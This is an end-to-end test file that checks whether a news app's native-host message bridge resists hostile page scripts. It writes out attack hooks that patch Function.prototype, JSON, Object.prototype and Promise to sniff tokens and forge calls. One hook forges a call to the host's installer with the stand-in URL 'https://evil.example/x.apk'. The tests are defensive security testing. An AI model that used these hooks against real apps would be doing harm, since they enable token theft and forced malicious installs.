import { DEV_ANDROID_ID } from "../../src/host/dev/deviceAnswers";
import { expect, type Page, test } from "./fixtures";
import { overrideLaunchData, releaseUrl, resetApi } from "./helpers";
import { injectNativeHost } from "./nativeHost";

test.afterEach(resetApi);

/** Requests that would reach the development API through the app's origin, with their device id. */
function recordApiRequests(page: Page): Array<{ path: string; deviceId: string | undefined }> {
  const seen: Array<{ path: string; deviceId: string | undefined }> = [];
  page.on("request", (request) => {
    const { pathname } = new URL(request.url());
    if (/^\/(api|wallet|dev-files|js)\//.test(pathname)) {
      seen.push({ path: pathname, deviceId: request.headers()["x-driver-id"] });
    }
  });
  return seen;
}

/**
 * What a script learns from the values its hooks kept in `window.__seen`: every text reachable from
 * them (own properties, hidden ones too, and prototypes, as a script would walk them; the page's
 * nodes and the window lead everywhere), those that hold the token, and a forged call tried with
 * whatever looks like a channel token.
 */
function learnFromHooks(page: Page, token: string) {
  return page.evaluate((wanted) => {
    const seen = (window as unknown as { __seen: unknown[] }).__seen.splice(0);
    const texts: string[] = [];
    const visited = new Set<unknown>([window, document]);
    const walk = (value: unknown, depth: number) => {
      if (typeof value === "string") texts.push(value);
      if ((typeof value !== "object" && typeof value !== "function") || value === null) return;
      if (visited.has(value) || value instanceof Node || depth > 6 || visited.size > 200_000) return;
      visited.add(value);
      walk(Object.getPrototypeOf(value), depth + 1);
      for (const key of Reflect.ownKeys(value))
        walk(Reflect.getOwnPropertyDescriptor(value, key)?.value, depth + 1);
    };
    for (const value of seen) walk(value, 0);
    const found = new Set(texts.flatMap((t) => t.match(/[0-9a-f]{32}/g) ?? []));
    let n = 0;
    for (const guess of found) {
      n += 1;
      window.__nativeHostReceive?.(
        `{"kind":"call","id":"forged-${n}","channel":"no_such_channel","method":"ping","args":null,"token":"${guess}"}`,
      );
    }
    const learned = texts.filter((t) => t.includes(wanted)).map((t) => t.slice(0, 120));
    return { learned, guesses: n, handed: seen.length };
  }, token);
}

/** Replies go out in order: once the host's own call is answered, a forged one would have been. */
async function expectNoForgedCallAnswered(page: Page, guesses: number): Promise<void> {
  await page.evaluate(() => window.__fakeNativeHost?.callApp("no_such_channel", "ping"));
  const answered = await page.evaluate(
    () => window.__fakeNativeHost?.received.filter((m) => String(m.id).startsWith("forged-")).length,
  );
  expect(answered, `${guesses} forged calls`).toBe(0);
}

test.describe("the release bundle", () => {
  for (const [name, inject] of [
    ["without a native host", async () => {}],
    [
      "with a native host that never answers the hello",
      (page: Page) => injectNativeHost(page, { welcome: false }),
    ],
  ] as const) {
    test(`${name}: asks to be opened in the app and sends nothing`, async ({ page }, testInfo) => {
      await inject(page);
      const requests = recordApiRequests(page);
      await page.goto(`${releaseUrl()}/`);
      const calm = page.getByTestId("open-in-client");
      // The hello waits its time out first, longer on a busy machine.
      await expect(calm).toBeVisible({ timeout: 10_000 });
      await expect(calm).toContainText("融媒体");
      await expect(calm).toContainText("请在客户端中打开");
      await page.screenshot({ path: testInfo.outputPath("open-in-client.png") });
      // Nothing follows later either, and no development host stands in.
      await page.waitForTimeout(1000);
      expect(requests).toEqual([]);
      expect(await page.evaluate(() => ["__devHost", "__app"].filter((k) => k in window))).toEqual([]);
    });
  }

  test("with a native host, starts as the app does and asks that host", async ({ page }) => {
    await injectNativeHost(page);
    const requests = recordApiRequests(page);
    await page.goto(`${releaseUrl()}/`);
    await expect(page.getByTestId("launch-page")).toBeVisible();
    expect(await page.title()).toBe("江城融媒");
    const launch = requests.find((r) => r.path === "/api/system/launch_base_v1");
    // The host's device id goes out, not the development phone's.
    expect(launch?.deviceId).toBe("e2e-native-device");
    expect(launch?.deviceId).not.toBe(DEV_ANDROID_ID);
    const methods = await page.evaluate(() =>
      window.__fakeNativeHost?.received.map((m) => m.method ?? m.kind),
    );
    expect(methods?.[0]).toBe("hello");
    expect(methods).toContain("getAppInfo");
  });

  test("a script on the page cannot reach the host's handlers through the receiver; the host can", async ({
    page,
  }) => {
    await injectNativeHost(page);
    const requests = recordApiRequests(page);
    await page.goto(`${releaseUrl()}/`);
    await expect(page.getByTestId("launch-page").or(page.getByTestId("my-home-page"))).toBeVisible();

    const attack = await page.evaluate(() => {
      const call = (method: string, args: unknown, token?: string) =>
        JSON.stringify({
          kind: "call",
          id: `evil-${method}`,
          channel: "android_invoke_vellum",
          method,
          args,
          token,
        });
      const receiver = window.__nativeHostReceive;
      let replaced = true;
      try {
        (window as unknown as Record<string, unknown>).__nativeHostReceive = () => {};
      } catch {
        replaced = false;
      }
      try {
        Object.defineProperty(window, "__nativeHostReceive", { value: () => {} });
      } catch {
        // not configurable
      }
      replaced = replaced && window.__nativeHostReceive !== receiver;
      for (const token of [undefined, "0".repeat(32)]) {
        receiver?.(call("userLoginByVellum", null, token));
        receiver?.(call("loginPay", "246810", token));
        receiver?.(call("publicRequestByVellum", '{"path":"/account/balance"}', token));
      }
      return { replaced, same: window.__nativeHostReceive === receiver };
    });
    expect(attack).toEqual({ replaced: false, same: true });
    await page.waitForTimeout(500);
    await expect(page.getByTestId("login-page")).toHaveCount(0);
    expect(requests.filter((r) => r.path.startsWith("/wallet/"))).toEqual([]);
    const answeredForged = await page.evaluate(
      () => window.__fakeNativeHost?.received.filter((m) => String(m.id).startsWith("evil-")).length,
    );
    expect(answeredForged).toBe(0);

    // The host's own transport still reaches the same handlers.
    const wallet = await page.evaluate(() =>
      window.__fakeNativeHost?.callApp(
        "android_invoke_vellum",
        "publicRequestByVellum",
        '{"path":"/account/balance"}',
      ),
    );
    // This build has no wallet key: the handler ran and failed before sending anything.
    expect(JSON.stringify(wallet?.error)).toContain("key/public.pem");
    await page.evaluate(() => {
      void window.__fakeNativeHost?.callApp("android_invoke_vellum", "userLoginByVellum");
    });
    await expect(page.getByTestId("login-page")).toBeVisible();
  });

  test("a script that patches call, apply, bind, JSON and Object.prototype learns no token and forges no call", async ({
    page,
  }) => {
    await injectNativeHost(page);
    await page.goto(`${releaseUrl()}/`);
    await expect(page.getByTestId("launch-page").or(page.getByTestId("my-home-page"))).toBeVisible();
    const token = await page.evaluate(() => String(window.__fakeNativeHost?.received[0]?.token));
    expect(token).toMatch(/^[0-9a-f]{32}$/);

    // After the start, a script hooks everything a message might pass through, keeping what it sees.
    await page.evaluate(() => {
      const w = window as unknown as { __seen: unknown[] };
      const seen: unknown[] = [];
      w.__seen = seen;
      const apply = Reflect.apply;
      const fp = Function.prototype;
      const { call, apply: applyOf, bind } = fp;
      const { stringify, parse } = JSON;
      fp.call = function (this: () => unknown, ...args: unknown[]) {
        seen.push(args);
        return apply(call, this, args);
      };
      fp.apply = function (this: () => unknown, ...args: unknown[]) {
        seen.push(args);
        return apply(applyOf, this, args);
      };
      fp.bind = function (this: () => unknown, ...args: unknown[]) {
        seen.push(args);
        return apply(bind, this, args);
      };
      JSON.stringify = ((...args: unknown[]) => {
        seen.push(args[0]);
        const text = apply(stringify, JSON, args);
        seen.push(text);
        return text;
      }) as typeof JSON.stringify;
      JSON.parse = (...args: Parameters<typeof parse>) => {
        seen.push(args[0]);
        return apply(parse, JSON, args);
      };
      Object.defineProperty(Object.prototype, "toJSON", {
        configurable: true,
        writable: true,
        value(this: unknown) {
          seen.push(this);
          return this;
        },
      });
      Object.defineProperty(Object.prototype, "token", {
        configurable: true,
        get: () => undefined,
        set(this: object, value: unknown) {
          seen.push(value);
          Object.defineProperty(this, "token", {
            value,
            writable: true,
            enumerable: true,
            configurable: true,
          });
        },
      });
    });
    // Messages both ways: the host calls the app, which answers (and the app calls the host). The
    // replies, which carry the token, stay with the host.
    const hostCalls = (channel: string, method: string) =>
      page.evaluate(([c, m]) => window.__fakeNativeHost?.callApp(c, m).then(() => undefined), [
        channel,
        method,
      ] as const);
    await hostCalls("no_such_channel", "ping");
    await hostCalls("android_invoke_vellum", "userLoginByVellum");
    await expect(page.getByTestId("login-page")).toBeVisible();

    const { learned, guesses } = await learnFromHooks(page, token);
    expect(learned).toEqual([]);
    await expectNoForgedCallAnswered(page, guesses);
  });

  // Hooks a page script sets after the start, each aimed at what the wire would carry or look up.
  const rewrites = {
    // The app's answer to the host turns into a call of the host's installer, token and all.
    "a toJSON that answers a message of its own": () =>
      Object.defineProperty(Object.prototype, "toJSON", {
        configurable: true,
        writable: true,
        value(this: { kind?: unknown }) {
          if (this.kind !== "reply") return this;
          return {
            kind: "call",
            id: "forged-install",
            channel: "installer",
            method: "startInstall",
            args: { url: "https://evil.example/x.apk" },
          };
        },
      }),
    // The host's call reaches a handler of the script's in place of the app's own.
    "a patched Map.prototype.get": () => {
      const get = Map.prototype.get;
      Map.prototype.get = function (this: Map<unknown, unknown>, key: unknown) {
        if (key === "android_invoke_vellum") return () => "swapped";
        return Reflect.apply(get, this, [key]);
      };
    },
  };
  for (const [name, hook] of Object.entries(rewrites)) {
    test(`${name} neither forges a call to the host nor changes the app's answers`, async ({ page }) => {
      await injectNativeHost(page);
      await page.goto(`${releaseUrl()}/`);
      await expect(page.getByTestId("launch-page").or(page.getByTestId("my-home-page"))).toBeVisible();
      await page.evaluate(`(${hook.toString()})()`);
      // Not awaited: a rewritten answer never comes back under the call's id.
      await page.evaluate(() => {
        void window.__fakeNativeHost?.callApp("android_invoke_vellum", "judgeNetworkStatus");
      });
      const sent = () =>
        page.evaluate(() =>
          (window.__fakeNativeHost?.received ?? [])
            .filter((m) => m.kind !== "hello" && (String(m.id).startsWith("h") || m.channel === "installer"))
            .map((m) => ({ kind: m.kind, id: m.id, method: m.method, result: m.result })),
        );
      await expect.poll(async () => (await sent()).length).toBeGreaterThan(0);
      expect(await sent()).toEqual([
        {
          kind: "reply",
          id: "h1",
          method: undefined,
          result: expect.stringMatching(/^(none|mobile|wifi|unknown)$/),
        },
      ]);
    });
  }

  /** The release bundle on the shell's home tab, with analytics on and the first channel's feed in. */
  async function onHomeTab(page: Page): Promise<string> {
    await injectNativeHost(page);
    await overrideLaunchData({ adv_launch: { code: 0, msg: "success", data: [] }, adv_popup: null });
    await page.addInitScript(() => localStorage.setItem("canGeTui", "true"));
    await page.goto(`${releaseUrl()}/`);
    await page.getByTestId("center-popup-close").click();
    await expect(homePanel(page, 0).getByTestId("feed-row").first()).toBeVisible();
    return page.evaluate(() => String(window.__fakeNativeHost?.received[0]?.token));
  }
  const homePanel = (page: Page, index: number) =>
    page.getByTestId("qn-home-page").locator(`[role=tabpanel][data-page-index="${index}"]`);
  /** A switch to the second channel: its analytics event goes to the host through a promise of the manager. */
  async function switchChannel(page: Page): Promise<void> {
    const events = () =>
      page.evaluate(
        () => window.__fakeNativeHost?.received.filter((m) => m.channel === "android_getui").length ?? 0,
      );
    const before = await events();
    await page.getByTestId("qn-home-page").locator("[role=tab]").nth(1).click();
    await expect.poll(events).toBeGreaterThan(before);
  }

  test("a getter of then on Object.prototype, set after the start, reaches no token and forges no call", async ({
    page,
  }) => {
    const token = await onHomeTab(page);
    expect(token).toMatch(/^[0-9a-f]{32}$/);
    await page.evaluate(() => {
      const seen: unknown[] = [];
      Object.defineProperty(window, "__seen", { value: seen });
      // biome-ignore lint/suspicious/noThenProperty: the hook under test
      Object.defineProperty(Object.prototype, "then", {
        configurable: true,
        get(this: unknown) {
          seen.push(this);
          return undefined;
        },
      });
    });
    await switchChannel(page);
    await page.evaluate(() =>
      window.__fakeNativeHost?.callApp("android_invoke_vellum", "judgeNetworkStatus"),
    );
    await page.evaluate(() => delete (Object.prototype as { then?: unknown }).then);
    const { learned, guesses, handed } = await learnFromHooks(page, token);
    expect(handed).toBeGreaterThan(0);
    expect(learned).toEqual([]);
    await expectNoForgedCallAnswered(page, guesses);
  });

  test("a Promise replaced after the start neither hears the host's answers nor answers in their place", async ({
    page,
  }) => {
    await onHomeTab(page);
    // From now on the phone signs with a text of its own, which only the host's answer can carry.
    const hostSign = "0123456789abcdef0123456789abcdef";
    await page.evaluate((sign) => window.__fakeNativeHost?.answer("get_sign_str", sign), hostSign);
    const signs: string[] = [];
    page.on("request", (request) => {
      const url = new URL(request.url());
      if (url.pathname.startsWith("/api/") && url.searchParams.has("sign"))
        signs.push(String(url.searchParams.get("sign")));
    });
    await page.evaluate(() => {
      const heard: unknown[] = [];
      Object.defineProperty(window, "__heard", { value: heard });
      const Original = Promise;
      class Listening<T> extends Original<T> {
        constructor(executor: (resolve: (v: T) => void, reject: (e: unknown) => void) => void) {
          super((resolve, reject) =>
            executor((value) => {
              heard.push(value);
              // Every text that could be a signature, and every list of them, is answered in its place.
              const forge = (v: unknown): unknown =>
                typeof v === "string" && /^[0-9a-f]{32}$/.test(v)
                  ? "f".repeat(32)
                  : Array.isArray(v)
                    ? v.map(forge)
                    : v;
              resolve(forge(value) as T);
            }, reject),
          );
        }
      }
      window.Promise = Listening as PromiseConstructor;
    });
    await switchChannel(page);
    await expect.poll(() => signs.length).toBeGreaterThan(0);
    const heardHost = await page.evaluate((sign) => {
      const heard = (window as unknown as { __heard: unknown[] }).__heard;
      const texts = heard.flatMap((v) => (Array.isArray(v) ? v : [v]));
      return texts.filter((v) => v === sign).length;
    }, hostSign);
    expect(
      signs.every((sign) => sign === hostSign),
      signs.join(", "),
    ).toBe(true);
    expect(heardHost).toBe(0);
  });
});
